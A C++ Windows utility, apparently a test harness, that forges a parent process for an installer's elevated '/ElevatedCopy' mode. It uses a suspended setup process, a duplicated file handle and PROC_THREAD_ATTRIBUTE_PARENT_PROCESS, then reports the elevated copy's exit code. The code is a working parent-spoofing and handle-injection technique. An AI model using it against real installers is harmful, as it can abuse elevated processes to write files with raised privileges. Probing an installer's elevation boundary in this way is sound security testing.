// Starts a setup's elevated copy by hand with a parent it forged:
//   forge_parent.exe SETUP_EXE DATA_FILE SET_FOLDER
// The setup's exe is started suspended, so it never runs; the data file's
// handle is put into it, and the elevated copy started as its child, asked to
// copy through that handle into SET_FOLDER. Ends with the elevated copy's
// code, or 90 and up where the forgery itself failed.
#include <windows.h>

#include <cstdio>
#include <string>
#include <vector>

int wmain(int argc, wchar_t** argv) {
    if (argc != 4) return 90;
    std::wstring line = L"\"" + std::wstring(argv[1]) + L"\"";
    STARTUPINFOW startup{};
    startup.cb = sizeof startup;
    PROCESS_INFORMATION parent{};
    if (!CreateProcessW(argv[1], line.data(), nullptr, nullptr, FALSE, CREATE_SUSPENDED, nullptr,
                        nullptr, &startup, &parent))
        return 91;
    const HANDLE data = CreateFileW(argv[2], GENERIC_READ, FILE_SHARE_READ, nullptr,
                                    OPEN_EXISTING, 0, nullptr);
    HANDLE inParent = nullptr;
    if (data == INVALID_HANDLE_VALUE ||
        !DuplicateHandle(GetCurrentProcess(), data, parent.hProcess, &inParent, 0, FALSE,
                         DUPLICATE_SAME_ACCESS)) {
        TerminateProcess(parent.hProcess, 1);
        return 92;
    }

    SIZE_T size = 0;
    InitializeProcThreadAttributeList(nullptr, 1, 0, &size);
    std::vector<unsigned char> list(size);
    auto* attributes = reinterpret_cast<LPPROC_THREAD_ATTRIBUTE_LIST>(list.data());
    HANDLE parentHandle = parent.hProcess;
    if (!InitializeProcThreadAttributeList(attributes, 1, 0, &size) ||
        !UpdateProcThreadAttribute(attributes, 0, PROC_THREAD_ATTRIBUTE_PARENT_PROCESS,
                                   &parentHandle, sizeof parentHandle, nullptr, nullptr)) {
        TerminateProcess(parent.hProcess, 1);
        return 93;
    }
    std::wstring child = line + L" /ElevatedCopy \"" + argv[3] + L"\" " +
                         std::to_wstring(parent.dwProcessId) + L" " +
                         std::to_wstring(reinterpret_cast<UINT_PTR>(inParent)) + L" 0";
    STARTUPINFOEXW extended{};
    extended.StartupInfo.cb = sizeof extended;
    extended.lpAttributeList = attributes;
    PROCESS_INFORMATION copy{};
    if (!CreateProcessW(argv[1], child.data(), nullptr, nullptr, FALSE,
                        EXTENDED_STARTUPINFO_PRESENT, nullptr, nullptr,
                        &extended.StartupInfo, &copy)) {
        TerminateProcess(parent.hProcess, 1);
        return 94;
    }
    WaitForSingleObject(copy.hProcess, INFINITE);
    DWORD code = 95;
    GetExitCodeProcess(copy.hProcess, &code);
    TerminateProcess(parent.hProcess, 1);
    std::printf("%lu\n", code);
    return static_cast<int>(code);
}
